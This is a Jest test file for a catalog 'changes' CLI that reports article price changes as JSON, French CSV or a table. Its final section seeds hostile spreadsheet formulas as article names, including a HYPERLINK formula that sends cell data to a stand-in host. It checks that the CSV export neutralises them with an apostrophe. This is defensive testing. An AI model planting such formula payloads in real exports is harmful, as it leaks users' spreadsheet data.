import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';

import { eq } from 'drizzle-orm';

import { articles, favorites } from '@/data/db/schema';
import { at, insertFixtureCatalog, insertHistory, openMigratedDb } from '@/test-support/catalogFixture';
import {
  cellTexts,
  FRENCH_CSV_FILTER,
  hasLibreOffice,
  openedInLibreOffice,
} from '@/test-support/libreOffice';
import { runCli } from '@/test-support/cliHarness';
import { runCatalog } from './catalogCommand';

const changes = (...args: string[]) => runCli(runCatalog, ['changes', ...args]);

let dir: string;
let db: string;

/**
 * The fixture catalog, then two syncs' worth of history as a sync writes it (the price before,
 * then the new price): ids 1-2 by the first (a1 150 → 165, a4 85000 → 80000), ids 3-5 by the
 * second (a1 165 → 180, a5 45000 → 36000, a7 3500 → 3850). a5 is a favorite.
 */
beforeAll(async () => {
  dir = fs.mkdtempSync(path.join(os.tmpdir(), 'catalog-changes-'));
  db = path.join(dir, 'catalog.db');
  const opened = await openMigratedDb(db);
  await insertFixtureCatalog(opened.db);
  const moves: [string, number, number][] = [
    ['a1', 150, 165],
    ['a4', 85000, 80000],
    ['a1', 165, 180],
    ['a5', 45000, 36000],
    ['a7', 3500, 3850],
  ];
  // The order of the moves fixes the history ids, and a1 comes twice on purpose: its later row
  // must hold 165, the price its first move left.
  for (const [id, from, to] of moves) {
    await insertHistory(opened.db, [{ articleId: id, priceAvg: from, recordedAt: at(0) }]);
    await opened.db.update(articles).set({ priceAvg: to }).where(eq(articles.id, id));
  }
  await opened.db.insert(favorites).values({ articleId: 'a5', createdAt: at(10) });
  // Closed before any child process opens the same file.
  opened.sqlite.close();
});
afterAll(() => fs.rmSync(dir, { recursive: true, force: true }));

// Each call starts a new tsx process, which can outlast Jest's default of five seconds.
jest.setTimeout(60_000);

describe('changes', () => {
  it('prints one row per article as JSON, largest change in percent first', async () => {
    const result = await changes('--db', db);
    expect(result.code).toBe(0);
    expect(JSON.parse(result.stdout)).toEqual({
      after: null,
      last_id: 5,
      total: 4,
      data: [
        {
          id: 'a1',
          ref_number: '1.1',
          name: 'Stylo à bille bleu',
          old_price: 150,
          new_price: 180,
          change: 30,
          change_percent: 20,
          favorite: false,
        },
        expect.objectContaining({ id: 'a5', change: -9000, change_percent: -20, favorite: true }),
        expect.objectContaining({ id: 'a7', change: 350, change_percent: 10 }),
        expect.objectContaining({ id: 'a4', change: -5000, change_percent: -5.88 }),
      ],
    });
  });

  it.each([
    // The row at the boundary is left out, the first after it is in.
    [['--after', '2'], 2, ['a5:-20', 'a7:10', 'a1:9.09']],
    [['--after', '3'], 3, ['a5:-20', 'a7:10']],
    [['--after', '5'], 5, []],
    [['--favorites'], null, ['a5:-20']],
    [['--category', '2'], null, ['a5:-20', 'a4:-5.88']],
    [['--family', 'f1', '--after', '0'], 0, ['a7:10']],
  ])('%j', async (args, after, rows) => {
    const result = await changes('--db', db, ...args);
    expect(result.code).toBe(0);
    const output = JSON.parse(result.stdout) as {
      after: number | null;
      data: { id: string; change_percent: number }[];
    };
    expect(output.after).toBe(after);
    expect(output.data.map((row) => `${row.id}:${row.change_percent}`)).toEqual(rows);
  });

  it('prints CSV for a French spreadsheet and a plain table', async () => {
    const csv = await changes('--db', db, '--format', 'csv', '--favorites');
    expect(csv.code).toBe(0);
    expect(csv.stdout.split('\r\n')).toEqual([
      '\uFEFFRéférence;Désignation;Unité;Catégorie;Famille;Prix avant;Prix actuel;Écart;Écart %;Dernier changement;Favori',
      '2.1;Chaise Bois massif;Pièce;Mobilier;Bois;45000;36000;-9000;-20,00;;oui',
      '',
    ]);
    const table = (await changes('--db', db, '--format', 'table')).stdout.split('\n');
    expect(table[0]).toMatch(/^Référence\s+Désignation\s+Avant\s+Maintenant\s+Écart\s+Écart %\s+Favori$/);
    expect(table[2]).toMatch(
      /^2\.1\s+Chaise Bois massif\s+45\s000 F CFA\s+36\s000 F CFA\s+-9\s000 F CFA\s+-20\.00%\s+★$/u,
    );
    expect(table).toContain('4 article(s): 2 en hausse, 2 en baisse; history up to id 5');
  });

  it.each([
    [['--after=-1'], /--after must be a history row id/],
    [['--after', '1.5'], /--after must be a history row id/],
    [['--format', 'xml'], /--format must be json, csv or table/],
    [['--category', ''], /--category must not be empty/],
    [['--favorites=yes'], /--favorites/],
    [['extra'], /positional/],
  ])('refuses %j with one line', async (args, message) => {
    const result = await changes('--db', db, ...args);
    expect(result.code).toBe(1);
    expect(result.stdout).toBe('');
    expect(result.stderr.trim().split('\n')).toHaveLength(1);
    expect(result.stderr).toMatch(message);
  });

  it('refuses a missing database and a missing --db', async () => {
    expect((await changes()).stderr).toBe('catalog changes: missing --db FILE\n');
    const missing = await changes('--db', path.join(dir, 'none.db'));
    expect(missing.code).toBe(1);
    expect(missing.stderr.trim().split('\n')).toHaveLength(1);
  });
});

/**
 * Names as a catalog edition (or a hand-edited seed) could carry them: each would run in a
 * spreadsheet if written as it is. a1 rises, a4 and a5 fall: their gaps are negative figures.
 */
const HOSTILE: [string, Partial<typeof articles.$inferInsert>][] = [
  ['a1', { name: '=HYPERLINK("http://example.test/?"&A1,"Cliquez")' }],
  ['a4', { name: '=2+3', unit: '+1' }],
  ['a5', { name: '@SUM(1)', refNumber: '-2.1' }],
  ['a7', { name: '\t=1+1', unit: '-3+3' }],
];

describe('changes as CSV, opened in a spreadsheet', () => {
  let hostileDb: string;
  let csv: string;

  beforeAll(async () => {
    hostileDb = path.join(dir, 'hostile.db');
    fs.copyFileSync(db, hostileDb);
    const opened = await openMigratedDb(hostileDb);
    for (const [id, values] of HOSTILE)
      await opened.db.update(articles).set(values).where(eq(articles.id, id));
    opened.sqlite.close();
    const result = await changes('--db', hostileDb, '--format', 'csv');
    expect(result.code).toBe(0);
    csv = result.stdout;
  });

  it('writes every text that could run behind an apostrophe, and the falls as figures', async () => {
    const rows = csv
      .replace(/^\uFEFF/, '')
      .split('\r\n')
      .slice(1, -1)
      .map((line) => line.split(';'));
    // Fields with quotes or a tab come quoted (papaparse); the first character inside counts.
    const unquoted = (cell: string) => cell.replace(/^"(.*)"$/s, '$1').replace(/""/g, '"');
    const texts = rows.flatMap((row) => row.slice(0, 5)).map(unquoted);
    expect(texts.filter((text) => /^[=+\-@\t\r]/.test(text))).toEqual([]);
    expect(texts).toEqual(
      expect.arrayContaining([
        `'=HYPERLINK("http://example.test/?"&A1,"Cliquez")`,
        "'=2+3",
        "'+1",
        "'@SUM(1)",
        "'-2.1",
        "'\t=1+1",
        "'-3+3",
      ]),
    );
    const gaps = Object.fromEntries(rows.map((row) => [unquoted(row[1]), row.slice(7, 9)]));
    expect(gaps).toEqual({
      [`'${HOSTILE[0][1].name}`]: ['30', '20,00'],
      "'=2+3": ['-5000', '-5,88'],
      "'@SUM(1)": ['-9000', '-20,00'],
      "'\t=1+1": ['350', '10,00'],
    });
  });

  (hasLibreOffice ? it : it.skip)(
    'shows the names as written in LibreOffice Calc, with no formula, and the falls as numbers',
    () => {
      const file = path.join(dir, 'changements.csv');
      fs.writeFileSync(file, csv);
      const content = openedInLibreOffice(file, FRENCH_CSV_FILTER);
      expect(content).not.toContain('table:formula');
      const shown = cellTexts(content);
      // Calc shows the apostrophe the file wrote: the text is read, never run.
      expect(shown).toEqual(
        expect.arrayContaining([
          `'=HYPERLINK("http://example.test/?"&A1,"Cliquez")`,
          "'=2+3",
          "'@SUM(1)",
          "'-3+3",
        ]),
      );
      // Run, the link would read "Cliquez" and 2+3 would read 5.
      expect(shown).not.toContain('Cliquez');
      expect(shown).not.toContain('5');
      expect(content).toMatch(/office:value-type="float" office:value="-9000"/);
    },
    180_000,
  );
});
